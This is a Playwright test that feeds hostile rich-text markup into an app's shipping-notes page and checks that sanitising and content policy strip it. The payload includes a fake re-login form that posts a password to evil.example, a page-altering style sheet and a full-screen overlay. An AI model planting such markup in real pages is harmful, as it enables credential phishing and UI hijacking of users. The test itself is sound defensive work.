/*
 * Feeds hostile markup to the shipping notes and checks what is left of it on the page. The
 * server's reply is intercepted and its content replaced, then a logged-in session opens the
 * cabinet page and its notes. Words, text colour and the link must survive; form controls, style
 * sheet and fixed positioning must not.
 */
import type { Page } from '@playwright/test'
import { test, expect, hook, openAgreed, refusedByPolicy } from './fixtures'

async function logIn(page: Page, url: string): Promise<void> {
  const res = await fetch(`${url}__stand-in/webpages/session`, {
    method: 'POST',
    headers: { 'content-type': 'application/json' },
    body: JSON.stringify({ uid: '10001' }),
  })
  const { token } = (await res.json()) as { token: string }
  await hook(page, 'loginAs', { token, uid: '10001', nickname: '谷子收藏家' })
}

test('a rich text from the server keeps its words and link, never a form, a style sheet or an overlay', async ({
  page,
  standIn,
  policyViolations,
}) => {
  const link = `${standIn.url}privacyPolicy`
  const payload =
    '<h3>发货说明</h3><p>付款后 48 小时内发货。</p>' +
    '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>重新登录</button></form>' +
    '<style>body { background: rgb(255, 0, 0) !important } .van-tabbar { display: none }</style>' +
    '<div data-testid="cover" style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 9999; color: red">全屏</div>' +
    `<p><a href="${link}" target="_top">运费说明</a></p>`
  // Registered before the app opens, so no earlier request slips past it. The real reply is
  // fetched and just its content swapped, which keeps the rest of its shape.
  await page.route('**/app/api/app/illustrate/0', async (route) => {
    const reply = (await (await route.fetch()).json()) as { data: { content: string } }
    reply.data.content = payload
    await route.fulfill({ json: reply })
  })
  await openAgreed(page, standIn.url)
  await logIn(page, standIn.url)
  await hook(page, 'tourPush', 'app://myPainCabinet')
  await page.locator('.cabinet').getByText('发货说明').click()

  const notes = page.getByTestId('ship-notes')
  await expect(notes).toContainText('付款后 48 小时内发货。')
  expect(await notes.locator('form, input, button, style').count()).toBe(0)
  // The page's policy refuses the style sheet as well, even where the sanitiser's parser meets it.
  await refusedByPolicy(policyViolations, 'style-src-elem')
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe('rgb(255, 0, 0)')
  // The inline style is filtered by property: the covering position is gone, while the harmless
  // red remains.
  await expect(notes.getByText('全屏')).toHaveCSS('position', 'static')
  await expect(notes.getByText('全屏')).toHaveCSS('color', 'rgb(255, 0, 0)')

  // The link opens in the in-app web page over the notes; the app stays where it is.
  const before = page.url()
  await notes.getByText('运费说明').click()
  await expect(page.locator('iframe.qor-webview__frame')).toHaveAttribute('src', link)
  expect(page.url()).toBe(before)
})
